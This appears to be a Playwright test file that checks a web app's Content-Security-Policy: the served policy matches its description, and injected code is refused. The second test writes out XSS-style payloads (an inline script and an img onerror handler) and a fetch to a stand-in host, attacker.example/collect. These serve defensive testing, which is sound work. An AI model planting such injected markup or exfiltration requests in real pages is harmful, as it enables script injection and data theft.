// The built app's Content-Security-Policy at work: the page carries the policy derived from its
// description, runs under it (every other end-to-end test fails on a violation, through
// ./support/test.ts), and refuses what an attacker's injected markup would try.
import { resolve } from 'node:path';
import { contentSecurityPolicy } from '../scripts/csp.ts';
import { loadDescriptionFile } from '../scripts/projectFile.ts';
import { runStreamOrigin } from './support/streamOrigin.ts';
import { expect, launchApp, test } from './support/test.ts';

test.use({ viewport: { width: 390, height: 844 }, isMobile: true, hasTouch: true });

// As this run built it: the streamed tracks at the run's stream host.
const { config } = loadDescriptionFile(resolve(import.meta.dirname, '../project/demo/project.json'), {
  checkAssets: false,
  streamOrigin: runStreamOrigin(),
});

test('the page carries the policy of its description and the dashboard draws under it', async ({
  page,
}, testInfo) => {
  const app = await launchApp(page);
  try {
    await expect(page.getByRole('button', { name: 'Morning Piano' })).toBeVisible();
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    expect(policy).toBe(contentSecurityPolicy(config));
    const directives = Object.fromEntries(
      (policy ?? '').split('; ').map((part) => [part.split(' ')[0], part.split(' ').slice(1)]),
    );
    expect(directives['script-src']).toEqual(["'self'"]);
    // The page's own blobs, telemetry, crash reports and the streams' host, and nothing else.
    expect(directives['connect-src']).toEqual([
      "'self'",
      'blob:',
      `https://${new URL(config.telemetry.baseUrl).hostname}`,
      new URL(config.crashReport.dsn).origin,
      runStreamOrigin(),
    ]);
    await page.screenshot({ path: testInfo.outputPath('dashboard-under-policy.png') });
  } finally {
    await app.close();
  }
});

test('an injected inline script, an inline handler and a request to another host are all refused', async ({
  page,
  policyViolations,
}) => {
  // The other host would answer (and let the page read it): only the policy stands in the way.
  await page.route('https://attacker.example/**', (route) =>
    route.fulfill({ status: 200, body: 'ok', headers: { 'access-control-allow-origin': '*' } }),
  );
  const app = await launchApp(page);
  try {
    await expect(page.getByRole('button', { name: 'Morning Piano' })).toBeVisible();
    const outcome = await page.evaluate(async () => {
      const flags = globalThis as unknown as Record<string, unknown>;
      const script = document.createElement('script');
      script.textContent = 'globalThis.__inlineRan = true';
      document.head.append(script);
      const img = document.createElement('div');
      // An image that fails, so its handler would run in any page without the policy.
      img.innerHTML = '<img src="data:image/png;base64,AA==" onerror="globalThis.__handlerRan = true">';
      // The image's error event comes in a task of its own.
      const failed = new Promise((done) =>
        img.querySelector('img')?.addEventListener('error', done, { once: true }),
      );
      document.body.append(img);
      let fetchOutcome = 'answered';
      try {
        await fetch('https://attacker.example/collect?c=1');
      } catch (error) {
        fetchOutcome = (error as Error).name;
      }
      await failed;
      return {
        inline: flags.__inlineRan ?? false,
        handler: flags.__handlerRan ?? false,
        fetchOutcome,
      };
    });
    expect(outcome).toEqual({
      inline: false,
      handler: false,
      fetchOutcome: 'TypeError',
    });
    await expect
      .poll(() => [...new Set(policyViolations.map((v) => v.directive))].sort())
      .toEqual(['connect-src', 'script-src-attr', 'script-src-elem']);
    expect(policyViolations.find((v) => v.directive === 'connect-src')?.blocked).toBe(
      'https://attacker.example/collect?c=1',
    );
    // Provoked on purpose: the fixture fails a test only on the violations left in the list.
    policyViolations.length = 0;
  } finally {
    await app.close();
  }
});
